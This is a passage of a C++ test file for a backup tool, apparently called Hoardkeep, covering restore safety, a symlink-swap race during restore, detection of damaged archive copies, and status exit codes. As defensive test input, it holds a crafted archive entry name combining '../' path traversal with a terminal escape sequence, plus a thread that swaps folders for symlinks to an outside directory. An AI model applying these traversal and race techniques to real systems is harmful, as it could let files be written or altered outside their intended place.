      {"Renamed", "", 3, "is listed in Renamed_2025-03-01_10-00-00.zip but not in it", 2, "there is no terminal to ask",
       3, "its local header names another file"},
      {"Lost", "", 3, "its restore index is missing", 3, "its restore index is missing", 3,
       "its restore index is missing"},
      {"Other", "", 3, "its comment names another task", 3, "its comment names another task", 3,
       "its comment names another task"},
      {"Linky", "", 3, "is a symbolic link; links are not restored", 2, "there is no terminal to ask", 0, ""},
      {"Esc", "", 3, "'../\\x1b[2Jx' in Esc_2025-03-01_10-00-00.zip would be written outside", 0, "", 0, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.task);
    const QString task = QString::fromLatin1(c.task);
    if (*c.password)
      h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), QString::fromLatin1(c.password));
    else
      h.env.remove(QStringLiteral("HOARDKEEP_PASSWORD"));
    const QStringList from{QStringLiteral("--restore-from"), QString::fromStdString(arch)};
    const std::string to = base + "/to-" + c.task;
    const auto before = Listing(base, base + "/to-");
    int code =
        h.Run(QStringList{QStringLiteral("--restore"), task, QStringLiteral("--to"), QString::fromStdString(to)} + from,
              &text, false);
    EXPECT_EQ(code, c.to_code) << text.toStdString();
    EXPECT_TRUE(text.contains(c.to_says)) << text.toStdString();
    EXPECT_FALSE(text.contains('\x1b') || text.contains('\a')) << text.toStdString();
    EXPECT_EQ(Changes(before, Listing(base, base + "/to-")), "");
    // Into the original places: nobody at a terminal to ask, so nothing goes.
    if (std::string(c.task) != "Esc") {
      code = h.Run(QStringList{QStringLiteral("--restore"), task} + from, &text, false);
      EXPECT_EQ(code, c.home_code) << text.toStdString();
      EXPECT_TRUE(text.contains(c.home_says)) << text.toStdString();
      EXPECT_EQ(Changes(before, Listing(base, base + "/to-")), "");
    }
    code = h.Run(QStringList{QStringLiteral("--verify"), task} + from, &text, false);
    EXPECT_EQ(code, c.verify_code) << text.toStdString();
    EXPECT_TRUE(text.contains(c.verify_says)) << text.toStdString();
  }
  h.env.remove(QStringLiteral("HOARDKEEP_PASSWORD"));

  // Under a folder: everything inside it, a folder the restore makes takes the archive's mode,
  // and no set-uid bit comes back.
  const std::string to = base + "/to-Places";
  EXPECT_EQ(fs::status(to + user + "/bin/tool").permissions(), static_cast<fs::perms>(0755));
  EXPECT_EQ(fs::status(to + user + "/.ssh").permissions(), static_cast<fs::perms>(0777));
  EXPECT_FALSE(fs::exists(to + user + "/link"));
  EXPECT_FALSE(fs::exists(base + "/to-Linky/home/u/link"));
  EXPECT_TRUE(fs::exists(base + "/to-Linky/home/u/file.txt"));
  EXPECT_TRUE(fs::is_empty(base + "/to-Shared") || !fs::exists(base + "/to-Shared" + user + "/s"));

  // Said yes to: the places are written, but an existing .ssh keeps its mode, the set-uid bit is
  // dropped, and the link another user planted is not followed.
  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Places"), QStringLiteral("--restore-from"),
                   QString::fromStdString(arch), QStringLiteral("--yes")},
                  &text, false),
            0)
      << text.toStdString();
  EXPECT_TRUE(text.contains("These folders would be written:")) << text.toStdString();
  EXPECT_EQ(fs::status(user + "/.ssh").permissions(), fs::perms::owner_all);
  EXPECT_EQ(fs::status(user + "/bin/tool").permissions(), static_cast<fs::perms>(0755));
  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Linked"), QStringLiteral("--restore-from"),
                   QString::fromStdString(arch), QStringLiteral("--yes")},
                  &text, false),
            3)
      << text.toStdString();
  EXPECT_TRUE(text.contains("would be written through the link")) << text.toStdString();
  EXPECT_TRUE(fs::is_empty(root + "/outside"));
}

// Another user swaps folders of the target for links to elsewhere, over and over, while a restore
// of thousands of files runs into it: every file is written, renamed and given its mode through
// the folder it was opened in, so nothing lands outside, and no mode changes there.
TEST(Restore, FoldersSwappedForLinksDuringARestoreLeadNowhere) {
  EnsureApp();
  Restore h;
  const std::string base = QFile::encodeName(h.dir.Path()).toStdString();
  const std::string arch = base + "/arch", outside = base + "/outside";
  fs::create_directories(arch);
  fs::create_directories(outside);
  Put(outside + "/secret", "mine");
  fs::permissions(outside + "/secret", fs::perms::owner_read | fs::perms::owner_write);
  fs::permissions(outside, fs::perms::owner_all);
  const char* script = R"PY(
import sys, zipfile
arch = sys.argv[1]
lines = []
with zipfile.ZipFile(arch + "/Race_2025-03-01_10-00-00.zip", "w", zipfile.ZIP_STORED) as z:
    for d in range(10):
        name = "u/d%d/" % d
        i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
        i.external_attr = 0o40777 << 16
        z.writestr(i, b"")
        lines.append("0\t0\t40777\t%s\t/%s" % (name, name[:-1]))
        for f in range(300):
            name = "u/d%d/f%d.txt" % (d, f)
            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
            i.external_attr = 0o100666 << 16
            z.writestr(i, b"x" * 100)
            lines.append("0\t100\t100666\t%s\t/%s" % (name, name))
    index = "#hoardkeep-restore-index 1\ntask\tRace\nmode\tfull\ntime\t2025-03-01 10:00:00\nprevious\t\n"
    index += "files\tmtime_ns\tsize\tmode\tstored\tpath\n" + "\n".join(lines) + "\nend\n"
    z.writestr("hoardkeep-restore-index.txt", index)
    z.comment = b"Hoardkeep backup\ntask: Race\nmode: full\ntime: 2025-03-01 10:00:00\nprevious: \ncomplete: yes\n"
)PY";
  ASSERT_EQ(hktest::RunTool(QStringLiteral("/usr/bin/python3"),
                            {QStringLiteral("-c"), QString::fromLatin1(script), QString::fromStdString(arch)}),
            0);
  const auto before = Listing(outside, std::string());
  for (int round = 0; round < 6; ++round) {
    SCOPED_TRACE(round);
    const std::string to = base + "/to" + std::to_string(round);
    std::atomic<bool> done{false};
    std::atomic<long long> swaps{0};
    // The other user: each folder of the target in turn becomes a link to outside for a moment.
    std::thread swapper([&] {
      for (int k = 0; !done; k = (k + 1) % 10) {
        const std::string d = to + "/u/d" + std::to_string(k), moved = d + ".moved";
        std::error_code ec;
        if (!fs::is_directory(fs::symlink_status(d, ec))) continue;
        fs::rename(d, moved, ec);
        if (ec) continue;
        fs::create_symlink(outside, d, ec);
        if (!ec) {
          if (::lchown(d.c_str(), 65534, 65534) != 0) continue;
          ++swaps;
          std::this_thread::yield();
          fs::remove(d, ec);
        }
        fs::rename(moved, d, ec);
      }
    });
    QByteArray text;
    const int code = h.Run({QStringLiteral("--restore"), QStringLiteral("Race"), QStringLiteral("--restore-from"),
                            QString::fromStdString(arch), QStringLiteral("--to"), QString::fromStdString(to)},
                           &text, false);
    done = true;
    swapper.join();
    EXPECT_TRUE(code == 0 || code == 3) << text.toStdString();
    EXPECT_EQ(Changes(before, Listing(outside, std::string())), "") << swaps.load() << " swaps";
    EXPECT_EQ(fs::status(outside).permissions(), fs::perms::owner_all);
  }
}

// One copy damaged in each kind of place a task puts its archives: verify reads every copy, names
// the damaged one by where it is, calls the others sound, and exits 3 although a sound copy is left.
TEST(Verify, ADamagedCopyInEachKindOfPlaceIsFoundAndNamed) {
  EnsureApp();
  for (const bool bucket : {false, true}) {
    SCOPED_TRACE(bucket ? "bucket" : "FTP server");
    Restore h;
    hktest::FtpTestServer ftp(h.dir.Path() + QStringLiteral("/ftp.log"),
                              {{QStringLiteral("backup"), kServerPassword, h.dir.Path() + QStringLiteral("/ftproot")}});
    hktest::S3TestServer s3;
    ASSERT_GT(ftp.Port(), 0);
    ASSERT_GT(s3.Port(), 0);
    const QString image = h.dir.Path() + QStringLiteral("/disc.iso");
    h.env.insert(QStringLiteral("HOARDKEEP_EXTRA_DRIVES"), QStringLiteral("stdio:") + image);
    h.burn_device = QStringLiteral("1,0,0 stdio:") + image;
    if (bucket) {
      h.ftp_address = s3.Address();
      h.ftp_login = hktest::kS3Access;
      h.ftp_password = hktest::kS3Secret;
    }
    h.SetTask(QStringLiteral("Docs"), BACKUP_FULL, true, QString(), true, bucket ? s3.Port() : ftp.Port(), true);
    Put(h.src + "/a.txt", "first");
    Put(h.src + "/noise.bin", hktest::Noise(1 << 18, 3).toStdString());  // stored as it is
    ASSERT_FALSE(h.RunTask(QStringLiteral("Docs")).isEmpty());
    const QString name = QFileInfo(h.last_archive).fileName();
    const QByteArray archive = hktest::ReadAll(h.last_archive);
    // Bytes of the stored noise, found wherever a copy lies (also inside the disc image).
    const QByteArray marker = archive.mid(archive.size() / 2, 64);
    const struct Place {
      QString file, shown;
    } places[] = {
        {h.last_archive, QDir::cleanPath(h.out)},
        {h.extra + QLatin1Char('/') + name, QDir::cleanPath(h.extra)},
        {bucket ? s3.RecordFile(QStringLiteral("s3data/backups/nightly%2F") + name)
                : h.dir.Path() + QStringLiteral("/ftproot/nightly/") + name,
         bucket ? s3.Address() + QStringLiteral("/nightly")
                : QStringLiteral("ftp://127.0.0.1:%1/nightly").arg(ftp.Port())},
        {image, QStringLiteral("stdio:") + image},
    };
    QByteArray text;
    ASSERT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Docs")}, &text), 0) << text.toStdString();
    for (const Place& p : places)
      EXPECT_TRUE(text.contains((name + QStringLiteral(" in ") + p.shown + QStringLiteral(": sound")).toUtf8()))
          << p.shown.toStdString() << "\n"
          << text.toStdString();
    EXPECT_TRUE(text.contains("4 archive(s) sound, 0 damaged, 0 missing")) << text.toStdString();
    for (const Place& damaged : places) {
      SCOPED_TRACE(damaged.shown.toStdString());
      const QByteArray whole = hktest::ReadAll(damaged.file);
      QByteArray bytes = whole;
      const qsizetype at = bytes.indexOf(marker);
      ASSERT_GE(at, 0);
      bytes[at + 32] = static_cast<char>(bytes[at + 32] ^ 1);
      ASSERT_TRUE(hktest::WriteAll(damaged.file, bytes));
      EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Docs")}, &text), 3) << text.toStdString();
      for (const Place& p : places) {
        const QString said = name + QStringLiteral(" in ") + p.shown +
                             (&p == &damaged ? QStringLiteral(": '") : QStringLiteral(": sound"));
        EXPECT_TRUE(text.contains(said.toUtf8())) << said.toStdString() << "\n" << text.toStdString();
      }
      EXPECT_TRUE(text.contains("noise.bin' is damaged")) << text.toStdString();
      EXPECT_TRUE(text.contains("3 archive(s) sound, 1 damaged, 0 missing")) << text.toStdString();
      ASSERT_TRUE(hktest::WriteAll(damaged.file, whole));
    }
  }
}

// --status: ok after a complete run, failing after a failed one, stale once the newest complete
// point is older than the task's days (the record's times moved back, as days passing would).
TEST(Status, OkFailingAndStaleWithTheExitCodeAMonitorReads) {
  EnsureApp();
  Restore h;
  h.stale_days = 2;
  h.SetTask(QStringLiteral("Docs"), BACKUP_FULL, true, QString(), false);
  Put(h.src + "/a.txt", "first");
  const QString at = h.RunTask(QStringLiteral("Docs"));
  ASSERT_FALSE(at.isEmpty());
  QByteArray text;
  EXPECT_EQ(h.Run({QStringLiteral("--status")}, &text), 0) << text.toStdString();
  EXPECT_TRUE(text.contains(("Docs\t" + at + "\t").toUtf8())) << text.toStdString();
  EXPECT_TRUE(text.trimmed().endsWith("\tok")) << text.toStdString();

  const std::string away = h.src + ".away";
  fs::rename(h.src, away);
  NextSecond();
  EXPECT_EQ(h.Run({QStringLiteral("--run-task"), QStringLiteral("Docs")}, &text), 4) << text.toStdString();
  EXPECT_EQ(h.Run({QStringLiteral("--status")}, &text), 1) << text.toStdString();
  EXPECT_TRUE(text.trimmed().endsWith("\tfailing")) << text.toStdString();

  // Three days pass.
  QProcess sql;
  sql.start(QStringLiteral("/usr/bin/python3"),
            {QStringLiteral("-c"),
             QStringLiteral("import sqlite3,sys; d=sqlite3.connect(sys.argv[1]); "
                            "d.execute('UPDATE task_checks SET made=made-259200, checked=checked-259200'); "
                            "d.execute('UPDATE task_watch SET since=since-259200'); d.commit()"),
             h.home + QStringLiteral("/archive_state.db")});
  ASSERT_TRUE(sql.waitForFinished(30000));
  ASSERT_EQ(sql.exitCode(), 0) << sql.readAllStandardError().toStdString();
  EXPECT_EQ(h.Run({QStringLiteral("--status")}, &text), 1) << text.toStdString();
  EXPECT_TRUE(text.trimmed().endsWith("\tstale")) << text.toStdString();
  fs::rename(away, h.src);
}
